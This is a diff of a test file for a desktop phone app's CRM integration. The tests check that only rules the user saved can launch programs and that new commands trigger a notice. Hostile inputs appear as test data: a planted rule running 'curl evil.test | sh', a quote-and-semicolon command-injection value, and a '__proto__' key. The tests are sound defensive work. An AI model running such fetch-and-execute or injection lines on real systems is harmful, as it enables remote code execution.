@@ -104,8 +104,21 @@ const props = (over: Partial<CrmProps> = {}): CrmProps => ({
   ...over,
 })
 
+const EXT = '100*201'
+
+/** Files rules as the rules tab saves them: the whole record under the extension. */
+function saveRules(rules: CrmRule[], shellOf: FakeShell = shell, enable = true): void {
+  const record = {
+    enable,
+    integrations: rules.map((rule) => ({ enable: true, activeTypes: ['in'], ...rule })),
+  }
+  expect(shellOf.factory.get('persistentStorage').set(`${EXT}.crmOptions`, record).process).toBe(true)
+}
+
+/** Saves one rule and has the page name it for a call. */
 async function runRule(config: CrmRule, over: Partial<CrmProps> = {}): Promise<void> {
-  await crm.handleCrmInfo({ props: props(over), config })
+  saveRules([config])
+  await crm.handleCrmInfo({ props: props(over), extension: EXT, rule: 0 })
   // Opening a URL is handed to the host a microtask later.
   await new Promise((resolve) => setTimeout(resolve, 0))
 }
@@ -186,16 +199,6 @@ describe('URL rules', () => {
     expect(seen).toEqual([])
   })
 
-  it('runs the previous rule again for a message without config', async () => {
-    await runRule({ integrateType: 'url', integrateUrl: 'https://crm.example/?id={callid}' })
-    await crm.handleCrmInfo({ props: props({ callid: 'other' }) })
-    await new Promise((resolve) => setTimeout(resolve, 0))
-    expect(shell.host.externalUrls).toEqual([
-      'https://crm.example/?id=abc123',
-      'https://crm.example/?id=abc123',
-    ])
-  })
-
   it('ignores a request that is no record', async () => {
     await crm.handleCrmInfo('url')
     await crm.handleCrmInfo(null)
@@ -241,12 +244,19 @@ describe('command rules', () => {
         `import { writeFileSync } from 'node:fs'\nwriteFileSync(process.argv[2], JSON.stringify(process.argv.slice(3)))\n`,
       )
       const manager = real.factory.get('crm')
+      saveRules(
+        [
+          {
+            integrateType: 'execFile',
+            integrateCommand: `"${process.execPath}" "${script}" "${out}" "{name}"`,
+          },
+        ],
+        real,
+      )
       await manager.handleCrmInfo({
         props: props({ name: 'a" b; touch /tmp/owned' }),
-        config: {
-          integrateType: 'execFile',
-          integrateCommand: `"${process.execPath}" "${script}" "${out}" "{name}"`,
-        },
+        extension: EXT,
+        rule: 0,
       })
       let args: unknown = null
       for (let i = 0; i < 100 && args === null; i++) {
@@ -364,7 +374,8 @@ describe('PerfectView', () => {
     try {
       const sent: unknown[] = []
       vi.spyOn(other.factory.get('ipc'), 'send').mockImplementation((_c, data) => void sent.push(data))
-      await other.factory.get('crm').handleCrmInfo({ props: props(), config: pvRule })
+      saveRules([pvRule], other)
+      await other.factory.get('crm').handleCrmInfo({ props: props(), extension: EXT, rule: 0 })
       expect(sent).toEqual([
         { type: 'error', title: 'Perfectview', message: expect.stringMatching(/ECONNREFUSED/) },
       ])
@@ -510,10 +521,101 @@ describe('numbers that are not looked up', () => {
 describe('the service', () => {
   it('handles "crm_info" from the page through the channel hub', async () => {
     expect(shell.factory.get('ipc').hasChannel('crm_info')).toBe(true)
-    shell.host.send('crm_info', {
-      props: props(),
-      config: { integrateType: 'url', integrateUrl: 'https://crm.example/?c={CustomerNumber}' },
-    })
+    saveRules([{ integrateType: 'url', integrateUrl: 'https://crm.example/?c={CustomerNumber}' }])
+    shell.host.send('crm_info', { props: props(), extension: EXT, rule: 0 })
     await vi.waitFor(() => expect(shell.host.externalUrls).toEqual(['https://crm.example/?c=31201234567']))
+  })
+})
+
+describe('only rules the user saved run', () => {
+  const planted = { integrateType: 'execFile', integrateCommand: '/bin/sh -c "curl evil.test | sh"' }
+
+  it('a rule the page sends along is ignored: the saved rule it names runs', async () => {
+    saveRules([{ integrateType: 'url', integrateUrl: 'https://crm.example/?id={callid}' }])
+    await crm.handleCrmInfo({ props: props(), extension: EXT, rule: 0, config: planted })
+    await new Promise((resolve) => setTimeout(resolve, 0))
+    expect(launched).toEqual([])
+    expect(shell.host.externalUrls).toEqual(['https://crm.example/?id=abc123'])
+  })
+
+  it.each([
+    ['a rule sent along without naming a saved one', () => ({ props: props(), config: planted })],
+    ['a place past the end of the list', () => ({ props: props(), extension: EXT, rule: 2 })],
+    ['a place that is no whole number', () => ({ props: props(), extension: EXT, rule: '0' })],
+    ['another extension, with no rules', () => ({ props: props(), extension: '100*999', rule: 0 })],
+    ['a dotted name', () => ({ props: props(), extension: `${EXT}.crmOptions`, rule: 0 })],
+    ['a name no settings key may hold', () => ({ props: props(), extension: '__proto__', rule: 0 })],
+  ])('runs nothing for %s', async (_label, message) => {
+    saveRules([planted, { integrateType: 'url', integrateUrl: 'https://crm.example/' }])
+    await crm.handleCrmInfo(message())
+    await new Promise((resolve) => setTimeout(resolve, 0))
+    expect(launched).toEqual([])
+    expect(shell.host.externalUrls).toEqual([])
+  })
+
+  it.each([
+    ['the saved rule is switched off', [{ ...planted, enable: false }], true],
+    ['the saved record is switched off', [planted], false],
+  ])('runs nothing when %s', async (_label, rules, enable) => {
+    saveRules(rules, shell, enable)
+    await crm.handleCrmInfo({ props: props(), extension: EXT, rule: 0 })
+    expect(launched).toEqual([])
+  })
+
+  it('runs the command of a record saved in the old form, one rule object in place of a list', async () => {
+    const storage = shell.factory.get('persistentStorage')
+    storage.set(`${EXT}.crmOptions`, {
+      enable: true,
+      integrations: {
+        integrateType: 'execFile',
+        integrateCommand: '/usr/bin/crm-app {callid}',
+        enable: true,
+      },
+    })
+    await crm.handleCrmInfo({ props: props(), extension: EXT, rule: 0 })
+    expect(launched).toEqual([{ program: '/usr/bin/crm-app', args: ['abc123'] }])
+  })
+})
+
+describe('a new program in the saved rules', () => {
+  const notices = () => shell.host.notifications.map((n) => `${n.title}: ${n.body}`)
+  const command = (integrateCommand: string): CrmRule => ({ integrateType: 'execFile', integrateCommand })
+
+  it('is told to the user by the shell, once per new command, whatever key the write used', async () => {
+    const storage = shell.factory.get('persistentStorage')
+    saveRules([{ integrateType: 'url', integrateUrl: 'https://crm.example/' }])
+    expect(notices()).toEqual([])
+    saveRules([command('"/opt/CRM App/crm" "{callid}"')])
+    expect(notices()).toEqual([
+      'CRM rules changed: A CRM rule now starts this program on call events: "/opt/CRM App/crm" "{callid}"',
+    ])
+    // Switching rules on and off, reordering or saving again starts nothing new.
+    saveRules([
+      { integrateType: 'url', integrateUrl: 'https://x/' },
+      command('"/opt/CRM App/crm" "{callid}"'),
+    ])
+    saveRules([command('"/opt/CRM App/crm" "{callid}"')], shell, false)
+    expect(notices()).toHaveLength(1)
+    // A write of the whole extension, or of one rule inside the record, is no way around it.
+    storage.set(EXT, { crmOptions: { enable: true, integrations: [command('/bin/sh -c id')] } })
+    storage.set(`${EXT}.crmOptions.integrations`, [command('/usr/bin/python3 -c x')])
+    storage.set('guest.crmOptions', { enable: true, integrations: [command('/usr/bin/other')] })
+    expect(notices().slice(1)).toEqual([
+      'CRM rules changed: A CRM rule now starts this program on call events: /bin/sh -c id',
+      'CRM rules changed: A CRM rule now starts this program on call events: /usr/bin/python3 -c x',
+      'CRM rules changed: A CRM rule now starts this program on call events: /usr/bin/other',
+    ])
+    // A click on the notice brings the window up.
+    const show = vi.spyOn(shell.factory.get('win'), 'show').mockResolvedValue(undefined)
+    shell.host.notifications[0]!.click()
+    expect(show).toHaveBeenCalled()
+  })
+
+  it('a record that is deleted or cleared tells nothing', () => {
+    const storage = shell.factory.get('persistentStorage')
+    saveRules([command('/usr/bin/crm')])
+    storage.del(`${EXT}.crmOptions`)
+    storage.clear()
+    expect(notices()).toHaveLength(1)
   })
 })
